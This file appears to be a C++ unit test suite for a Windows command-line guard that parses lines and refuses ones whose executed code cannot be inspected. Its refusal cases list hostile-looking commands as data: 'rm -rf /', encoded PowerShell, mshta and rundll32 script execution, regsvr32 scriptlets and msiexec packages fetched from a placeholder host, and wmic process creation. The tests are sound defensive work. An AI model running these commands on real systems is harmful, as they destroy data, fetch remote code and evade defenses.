// What a check's or the repair's command line runs as code: the program, the script an
// interpreter is given, and the lines whose code cannot be seen from the line.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "guard/CommandFiles.h"

namespace merloxd {
namespace {

using ::testing::ElementsAreArray;
using ::testing::HasSubstr;

TEST(CommandFilesTest, SplitsAsWindowsDoes) {
  const struct {
    const char* line;
    std::vector<std::string> words;
  } cases[] = {
      {R"(  C:\ops\probe.exe   -a  b )", {R"(C:\ops\probe.exe)", "-a", "b"}},
      // The program's own quotes end at the next quote; backslashes do not escape there.
      {R"("C:\Program Files\x\" y)", {R"(C:\Program Files\x\)", "y"}},
      {R"(p "a b" c)", {"p", "a b", "c"}},
      {R"(p a"b c"d)", {"p", "ab cd"}},
      {R"(p \"a\" \\"b c" \\\"d)", {"p", R"("a")", R"(\b c)", R"(\"d)"}},
      {R"(p C:\a\\b\ "")", {"p", R"(C:\a\\b\)", ""}},
      // Two quotes within quotes give one, and end the quoted part: the next quote starts one.
      {R"(p "a""b" c)", {"p", R"(a"b c)"}},
      {"p\t\"\"", {"p", ""}},
      {"   ", {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.line);
    EXPECT_THAT(SplitCommandLine(c.line), ElementsAreArray(c.words));
  }
}

// The files as "path" for a program found through the PATH, "=path" for a file opened
// as written.
std::vector<std::string> Files(const CommandFiles& files) {
  std::vector<std::string> paths;
  for (const CommandFile& file : files.files)
    paths.push_back((file.searched ? "" : "=") + file.path);
  return paths;
}

TEST(CommandFilesTest, NamesEveryFileALineRunsAsCode) {
  const struct {
    const char* line;
    std::vector<std::string> files;
  } cases[] = {
      // The lines that once passed with only their program looked at.
      {R"(powershell -File C:\ops\c.ps1)", {"powershell", R"(=C:\ops\c.ps1)"}},
      {R"(python C:\ops\c.py)", {"python", R"(=C:\ops\c.py)"}},
      {R"(cmd /c C:\ops\r.bat)", {"cmd", R"(C:\ops\r.bat)"}},
      {R"(C:\ops\probe.exe)", {R"(C:\ops\probe.exe)"}},
      // The program quoted, with a blank in its folder, and its arguments.
      {R"("C:\Program Files\ops\probe.exe" --quick 3)", {R"(C:\Program Files\ops\probe.exe)"}},
      {R"(ping -n 1 127.0.0.1)", {"ping"}},
      // PowerShell: its options before the script, -Command naming only a script.
      {R"(powershell.exe -NoProfile -ExecutionPolicy Bypass -File "C:\o ps\c.ps1" -Quick)",
       {"powershell.exe", R"(=C:\o ps\c.ps1)"}},
      {R"(pwsh -nop -f C:\ops\c.ps1)", {"pwsh", R"(=C:\ops\c.ps1)"}},
      {R"(pwsh C:\ops\c.ps1 a)", {"pwsh", R"(=C:\ops\c.ps1)"}},
      {R"(powershell -Command "& 'C:\o ps\c.ps1' -Name x")", {"powershell", R"(=C:\o ps\c.ps1)"}},
      {R"(powershell -c C:\ops\c.ps1)", {"powershell", R"(=C:\ops\c.ps1)"}},
      {R"(powershell C:\ops\c.ps1)", {"powershell", R"(=C:\ops\c.ps1)"}},
      {R"(powershell -Command ". C:\ops\c.ps1")", {"powershell", R"(=C:\ops\c.ps1)"}},
      // Python: its options, the launcher's version, the first other word.
      {R"(C:\Python312\python.exe -u -X utf8 C:\ops\c.py --fast)",
       {R"(C:\Python312\python.exe)", R"(=C:\ops\c.py)"}},
      {R"(py -3.12 -W ignore C:\ops\c.py)", {"py", R"(=C:\ops\c.py)"}},
      {R"(pythonw -- C:\ops\-c.py)", {"pythonw", R"(=C:\ops\-c.py)"}},
      {R"(cscript //nologo //E:vbscript C:\ops\c.vbs)", {"cscript", R"(=C:\ops\c.vbs)"}},
      {R"(wscript C:\ops\c.js)", {"wscript", R"(=C:\ops\c.js)"}},
      {R"(bash -e -o pipefail C:/ops/c.sh x)", {"bash", "=C:/ops/c.sh"}},
      {R"(sh.exe C:\ops\c.sh)", {"sh.exe", R"(=C:\ops\c.sh)"}},
      // cmd: its options, a call, a cmd within a cmd, quotes as cmd strips them.
      {R"(cmd.exe /d /q /k call C:\ops\r.bat now)", {"cmd.exe", R"(C:\ops\r.bat)"}},
      {R"(call C:\ops\r.bat)", {R"(C:\ops\r.bat)"}},
      {R"(cmd /s /c ""C:\o ps\r.bat" x")", {"cmd", R"(C:\o ps\r.bat)"}},
      {R"(cmd /c cmd /c python C:\ops\c.py)", {"cmd", "cmd", "python", R"(=C:\ops\c.py)"}},
      // Quotes that cmd strips from the whole line change the program.
      {R"("C:\o ps\probe.exe" "a b")", {R"(C:\o)"}},
      {R"("C:\Program Files (x86)\p.exe")", {R"(C:\Program)"}},
      // start: its window title and options, then the program it leaves running.
      {R"(start "" C:\app\app.exe --service)", {R"(C:\app\app.exe)"}},
      {R"(start "app" /min /b "C:\a pp\app.exe")", {R"(C:\a pp\app.exe)"}},
      {R"(start /wait python C:\ops\c.py)", {"python", R"(=C:\ops\c.py)"}},
      // cmd's own commands that run nothing else name no file.
      {"exit 3", {}},
      {"echo checked", {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.line);
    const CommandFiles files = FilesOfCommand(c.line);
    EXPECT_EQ(files.unseen, "");
    EXPECT_THAT(Files(files), ElementsAreArray(c.files));
  }
}

TEST(CommandFilesTest, RefusesLinesWhoseCodeCannotBeSeen) {
  using namespace std::string_view_literals;
  const struct {
    std::string_view line;
    const char* why;
  } cases[] = {
      // Inline code given to an interpreter.
      {R"(powershell -Command "Get-Process")", "inline"},
      {R"(powershell Get-Process)", "inline"},
      {R"(powershell -Command "& 'C:\ops\c.ps1'; Remove-Item x")", "inline"},
      {R"x(powershell -Command "& C:\ops\c.ps1 $(Get-Content x)")x", "inline"},
      {R"(powershell -Command "& \"$env:TEMP\c.ps1\"")", "inline"},
      {R"(powershell -Command "'C:\ops\c.ps1'")", "inline"},
      {R"(powershell -EncodedCommand ZQBjAGgAbwA=)", "-EncodedCommand"},
      {R"(powershell -ec ZQBjAGgAbwA=)", "-ec"},
      {R"(powershell -NoProfile)", "no script"},
      {R"(pwsh -File -)", "no script"},
      {R"(powershell -Unknown C:\ops\c.ps1)", "-Unknown"},
      {R"(python -c "import os")", "-c"},
      {R"(python -Ic "import os")", "-c"},
      {R"(python -m http.server)", "-m"},
      {R"(python)", "no script"},
      {R"(python -)", "no script"},
      {R"(bash -c "rm -rf /")", "inline"},
      {R"(sh -lc true)", "inline"},
      {R"(bash --rcfile C:\ops\rc C:\ops\c.sh)", "--rcfile"},
      {R"(cscript //nologo)", "no script"},
      // cmd given no file, or told to run more than one command.
      {R"(cmd /c echo)", "own commands"},
      {R"(cmd /c exit 0)", "own commands"},
      {R"(cmd)", "without /c"},
      {R"(cmd /v:on /c C:\ops\r.bat)", "/v"},
      {R"(start "C:\ops\probe.exe")", "start is given no program"},
      {R"(start /d C:\Users\u probe.exe)", "start /d"},
      {R"(for %f in (x) do x)", "variables"},
      {R"(if exist C:\x C:\ops\probe.exe)", "cmd's if"},
      {R"(call :label)", "no file"},
      {R"(C:\ops\probe.exe & C:\Users\u\own.exe)", "'&'"},
      {R"(C:\ops\probe.exe | C:\Users\u\own.exe)", "'|'"},
      {R"(C:\ops\probe.exe > C:\ops\out.txt)", "'>'"},
      {R"(cmd /c "C:\ops\r.bat & C:\Users\u\own.exe")", "'&'"},
      {R"(%TEMP%\probe.exe)", "variables"},
      {R"(C:\ops\probe.exe "%USERPROFILE%")", "variables"},
      {"C:\\ops\\probe.exe\nC:\\Users\\u\\own.exe", "more than one line"},
      {"C:\\ops\\a.exe\0C:\\Users\\u\\own.exe"sv, "NUL"},
      {R"(C:\ops/probe.exe)", "program's name"},
      {R"(cmd /c "C:\ops\r.bat" "a b")", "program's name"},
      {"", "nothing to run"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.line);
    EXPECT_THAT(FilesOfCommand(c.line).unseen, HasSubstr(c.why));
  }
}

// The programs that load or run a file named in their arguments: these lines used to
// pass with only the program looked at, whatever the file and whoever could make it.
TEST(CommandFilesTest, NamesTheFileAProgramIsGivenToRun) {
  const struct {
    const char* line;
    std::vector<std::string> files;
  } cases[] = {
      // A library: up to its comma, with the ".dll" LoadLibrary adds to a bare name.
      {R"(rundll32 C:\x\x.dll,Main)", {"rundll32", R"(=C:\x\x.dll)"}},
      {R"(RunDll32.EXE "C:\o ps\x.dll",Main a b)", {"RunDll32.EXE", R"(=C:\o ps\x.dll)"}},
      {R"(rundll32 C:\x\x,Main)", {"rundll32", R"(=C:\x\x.dll)"}},
      {R"(rundll32 C:\x.y\x.,Main)", {"rundll32", R"(=C:\x.y\x)"}},
      {R"(regsvr32 /s C:\ops\a.dll C:\ops\b)",
       {"regsvr32", R"(=C:\ops\a.dll)", R"(=C:\ops\b.dll)"}},
      {R"(regsvr32 /s /i:x C:\ops\a.dll)", {"regsvr32", R"(=C:\ops\a.dll)"}},
      {R"(mshta C:\x\x.hta)", {"mshta", R"(=C:\x\x.hta)"}},
      // A package, its patches, in any of msiexec's spellings.
      {R"(msiexec /i C:\x\x.msi /qn /l*v C:\logs\i.log REBOOT=ReallySuppress)",
       {"msiexec", R"(=C:\x\x.msi)"}},
      {R"(msiexec -PACKAGE C:\x\x.msi)", {"msiexec", R"(=C:\x\x.msi)"}},
      {R"(msiexec /fa C:\x\x.msi)", {"msiexec", R"(=C:\x\x.msi)"}},
      {R"(msiexec /x C:\x\x.msi /forcerestart)", {"msiexec", R"(=C:\x\x.msi)"}},
      {R"(msiexec /update C:\x\a.msp;C:\x\b.msp /qn)",
       {"msiexec", R"(=C:\x\a.msp)", R"(=C:\x\b.msp)"}},
      {R"(regasm /codebase C:\ops\a.dll)", {"regasm", R"(=C:\ops\a.dll)"}},
      {R"(installutil /LogFile= C:\ops\a.exe)", {"installutil", R"(=C:\ops\a.exe)"}},
      // conhost runs a program line of its own, followed as any other.
      {R"(conhost --headless rundll32 C:\x\x.dll,Main)", {"conhost", "rundll32", R"(=C:\x\x.dll)"}},
      {R"(conhost.exe --width 80 -- cmd /c C:\ops\r.bat)",
       {"conhost.exe", "cmd", R"(C:\ops\r.bat)"}},
      // Interpreters, as python: their options, then the script.
      {R"(node --no-warnings --max-old-space-size=64 C:\ops\c.js --fast)",
       {"node", R"(=C:\ops\c.js)"}},
      {R"(node -- C:\ops\-e.js)", {"node", R"(=C:\ops\-e.js)"}},
      {R"(perl -wT C:\ops\c.pl)", {"perl", R"(=C:\ops\c.pl)"}},
      {R"(perl -i.bak -0777 -lw C:\ops\c.pl)", {"perl", R"(=C:\ops\c.pl)"}},
      {R"(ruby -w -E UTF-8 C:\ops\c.rb)", {"ruby", R"(=C:\ops\c.rb)"}},
      {R"(php -n -d display_errors=1 -f C:\ops\c.php -- -x)", {"php", R"(=C:\ops\c.php)"}},
      {R"(php C:\ops\c.php)", {"php", R"(=C:\ops\c.php)"}},
      {R"(java -Xmx64m -cp C:\ops\lib -jar C:\ops\app.jar -e x)", {"java", R"(=C:\ops\app.jar)"}},
      {R"(javaw --source 21 C:\ops\Check.java)", {"javaw", R"(=C:\ops\Check.java)"}},
      {R"(dotnet C:\ops\check.dll run)", {"dotnet", R"(=C:\ops\check.dll)"}},
      {R"(dotnet exec --roll-forward Major C:\ops\check.dll)", {"dotnet", R"(=C:\ops\check.dll)"}},
      // What runs nothing of its own stays a program only.
      {R"(wmic os get FreePhysicalMemory)", {"wmic"}},
      {R"(schtasks /query /tn Backup)", {"schtasks"}},
      {R"(forfiles /p C:\logs /m *.log /d -30)", {"forfiles"}},
      {R"(C:\ops\rundll32helper.exe C:\Users\u\x.dll)", {R"(C:\ops\rundll32helper.exe)"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.line);
    const CommandFiles files = FilesOfCommand(c.line);
    EXPECT_EQ(files.unseen, "");
    EXPECT_THAT(Files(files), ElementsAreArray(c.files));
  }
}

TEST(CommandFilesTest, RefusesProgramsGivenCodeTheGuardCannotSee) {
  const struct {
    const char* line;
    const char* why;
  } cases[] = {
      // Windows's programs that run code written in the line, or found elsewhere.
      {R"(mshta vbscript:Execute("CreateObject(""WScript.Shell"").Run ""x""")", "vbscript:"},
      {R"(mshta http://example.invalid/x.hta)", "http:"},
      {R"(mshta)", "no application"},
      {R"(rundll32 javascript:\..\mshtml,RunHTMLApplication)", "javascript:"},
      {R"(rundll32)", "no library"},
      {R"(regsvr32 /s /n /i:http://example.invalid/x.sct scrobj.dll)", "scriptlet"},
      {R"(regsvr32 /u /i:C:\x.sct C:\Windows\System32\SCROBJ)", "scriptlet"},
      {R"(regsvr32 /s)", "no library"},
      {R"(msiexec /x {00000000-0000-0000-0000-000000000000})", "installed product"},
      {R"(msiexec /i C:\x\x.msi TRANSFORMS=C:\Users\u\x.mst)", "TRANSFORMS"},
      {R"(msiexec /jm C:\x\x.msi /t C:\Users\u\x.mst)", "transform"},
      {R"(msiexec /i http://example.invalid/x.msi)", "http:"},
      {R"(msiexec /qn)", "no package"},
      {R"(msiexec /i)", "no package"},
      {R"(msiexec /i /i C:\x\x.msi)", "no package"},
      {R"(wmic process call create "C:\Users\u\x.exe")", "call"},
      {R"(wmic os get /format:"http://example.invalid/x.xsl")", "/format"},
      {R"(wmic)", "input"},
      {R"(forfiles /p C:\logs /c "cmd /c C:\Users\u\x.bat")", "forfiles /c"},
      {R"(schtasks /Create /tn x /tr C:\Users\u\x.exe /sc once /st 00:00)", "schedules"},
      {R"(schtasks /run /tn x)", "schedules"},
      {R"(wsl -e /tmp/x.sh)", "Linux"},
      {R"(conhost)", "no command"},
      {R"(conhost --headless powershell -Command Get-Process)", "inline"},
      {R"(conhost --unknown C:\x\x.exe)", "--unknown"},
      // Interpreters given code inline, or told to load it from where it is found.
      {R"x(node -e "require('child_process')")x", "-e"},
      {R"(node -r C:\Users\u\x.js C:\ops\c.js)", "-r"},
      {R"(node --inspect=0.0.0.0:9229 C:\ops\c.js)", "--inspect"},
      {R"(node --title C:\ops\c.js C:\Users\u\x.js)", "--title"},
      {R"(node)", "no script"},
      {R"(perl -ne "print" C:\ops\c.pl)", "-e"},
      {R"(perl -MIO::Socket C:\ops\c.pl)", "-M"},
      {R"(perl -I C:\Users\u C:\ops\c.pl)", "-I"},
      {R"(ruby -rsocket C:\ops\c.rb)", "-r"},
      {R"(ruby -we "puts 1")", "-e"},
      {R"(php -r "system('x');")", "-r"},
      {R"(php -d auto_prepend_file=C:\Users\u\x.php C:\ops\c.php)", "auto_prepend_file"},
      {R"(php -- C:\ops\c.php)", "no script"},
      {R"(php -x C:\ops\c.php)", "-x"},
      {R"(java -cp C:\ops\lib Check)", "class Check"},
      {R"(java -javaagent:C:\Users\u\a.jar -jar C:\ops\app.jar)", "-javaagent"},
      {R"(java --module-path C:\Users\u --add-modules x -jar C:\ops\app.jar)", "--module-path"},
      {R"(java @C:\Users\u\args.txt)", "args.txt"},
      {R"(dotnet run --project C:\ops\check.csproj)", "dotnet run"},
      {R"(dotnet --additionalprobingpath C:\Users\u C:\ops\check.dll)", "additionalprobingpath"},
      {R"(dotnet)", "no program"},
      // A name that hides which program it is.
      {R"(C:\Windows\System32\WindowsPowerShell\v1.0\POWERS~1.EXE -c Get-Process)", "short name"},
      {R"(pwsh "")", "empty"},
      {R"("""")", "empty"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.line);
    EXPECT_THAT(FilesOfCommand(c.line).unseen, HasSubstr(c.why));
  }
}

// Windows reads "rundll32.exe." and "...::$DATA" as rundll32, and any case of a name
// as the same: each is checked as the program it is, not as some other program.
TEST(CommandFilesTest, KnowsAProgramHoweverItsNameIsWritten) {
  for (const char* program :
       {"rundll32", "RUNDLL32", "rundll32.exe", "rundll32.EXE.", "rundll32. ",
        R"(C:\Windows\System32\rundll32.exe)", R"(C:\Windows\System32\rundll32.exe::$DATA)"}) {
    SCOPED_TRACE(program);
    const CommandFiles files = FilesOfCommand(std::string(program) + R"( C:\x\x.dll,Main)");
    EXPECT_EQ(files.unseen, "");
    ASSERT_EQ(files.files.size(), 2u);
    EXPECT_EQ(files.files[1].path, R"(C:\x\x.dll)");
  }
}

// However a line nests programs, it is read in bounded time and stack: past a depth
// it is refused rather than followed.
TEST(CommandFilesTest, RefusesLinesNestedBeyondADepth) {
  std::string nested;
  for (int i = 0; i < 1000; ++i) nested += "cmd /c ";
  nested += R"(C:\ops\r.bat)";
  EXPECT_THAT(FilesOfCommand(nested).unseen, HasSubstr("one within another"));
  std::string conhosts;
  for (int i = 0; i < 1000; ++i) conhosts += "conhost ";
  EXPECT_THAT(FilesOfCommand(conhosts + "x.exe").unseen, HasSubstr("one within another"));
  EXPECT_EQ(FilesOfCommand(R"(cmd /c cmd /c cmd /c C:\ops\r.bat)").unseen, "");
}

TEST(CommandFilesTest, FullPathsNeedNoCurrentFolder) {
  const struct {
    const char* path;
    bool full;
  } cases[] = {
      {R"(C:\ops\c.ps1)", true},
      {"C:/ops/c.sh", true},
      {R"(\\server\share\c.py)", true},
      {"c.ps1", false},
      {R"(.\c.ps1)", false},
      {R"(ops\c.ps1)", false},
      {R"(\ops\c.ps1)", false},
      {R"(C:c.ps1)", false},
      {R"(\\\c.ps1)", false},
      {"", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.path);
    EXPECT_EQ(FullWindowsPath(c.path), c.full);
  }
}

}  // namespace
}  // namespace merloxd
